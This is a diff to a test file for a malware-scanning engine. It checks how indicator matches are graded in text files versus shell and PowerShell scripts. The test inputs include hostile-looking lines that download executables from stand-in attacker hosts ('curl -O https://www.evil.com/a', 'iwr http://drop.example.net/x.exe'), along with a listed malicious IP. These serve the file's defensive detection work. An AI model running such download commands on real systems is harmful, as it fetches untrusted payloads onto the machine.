@@ -64,8 +64,10 @@ describe('matchBuffer runs its stages in their fixed order', () => {
     ['run.sh', '#!/bin/sh\nalpha beta', ['ostrane-string:strong:Str.TwoOf'], 'a script rule needs two of its three expressions'],
     ['run.txt', 'alpha beta', [], 'a script rule does not apply to a document'],
     ['notes.txt', 'see http://drop.example.net/x.exe and 10.9.8.7 at www.evil.com',
-      ['ostrane-ioc:strong:Malware: Phish.Evil', 'ostrane-ioc:review:Mentions a known malware URL', 'ostrane-ioc:review:Mentions a known malware IP'],
-      'indicators in a text file: the URL and IP are for review'],
+      ['ostrane-ioc:review:Phish.Evil', 'ostrane-ioc:review:Mentions a known malware URL', 'ostrane-ioc:review:Mentions a known malware IP'],
+      'indicators in a text file are for review, a listed domain too'],
+    ['get.sh', '#!/bin/sh\ncurl -O https://www.evil.com/a', ['ostrane-ioc:strong:Malware: Phish.Evil'], 'a listed domain in a script is strong'],
+    ['readme.sh', 'curl -O https://www.evil.com/a', ['ostrane-ioc:review:Phish.Evil'], 'a listed domain in a script named readme is for review'],
     ['dl.ps1', 'iwr http://drop.example.net/x.exe; ping 10.9.8.7',
       ['ostrane-heuristic:program:Program (review)', 'ostrane-ioc:strong:Malware: Url.Drop', 'ostrane-ioc:strong:Malware: Ip.C2'],
       'indicators in a PowerShell script are strong'],
@@ -85,8 +87,10 @@ describe('matchBuffer runs its stages in their fixed order', () => {
   test('the detail texts are the exact ones', () => {
     const [h] = engine.matchBuffer('data.bin', LISTED);
     assert.equal(h!.detail, 'Matched MD5 hash (feed-a).');
-    const ioc = engine.matchBuffer('x.txt', Buffer.from('go to evil.com now'));
+    const ioc = engine.matchBuffer('x.sh', Buffer.from('go to evil.com now'));
     assert.deepEqual(ioc, [{ kind: 'malware', level: 'strong', engine: 'ostrane-ioc', signature: 'Phish.Evil', title: 'Malware: Phish.Evil', detail: 'Mentions listed indicator evil.com (dl).' }]);
+    assert.deepEqual(engine.matchBuffer('x.txt', Buffer.from('go to evil.com now')),
+      [{ kind: 'flaw', level: 'review', engine: 'ostrane-ioc', signature: 'Phish.Evil', title: 'Phish.Evil', detail: 'Mentions listed indicator evil.com (dl).' }]);
     assert.equal(engine.matchBuffer('x.txt', Buffer.from('ping 10.9.8.7'))[0]!.detail, 'Mentions listed IP 10.9.8.7 (il).');
   });
 
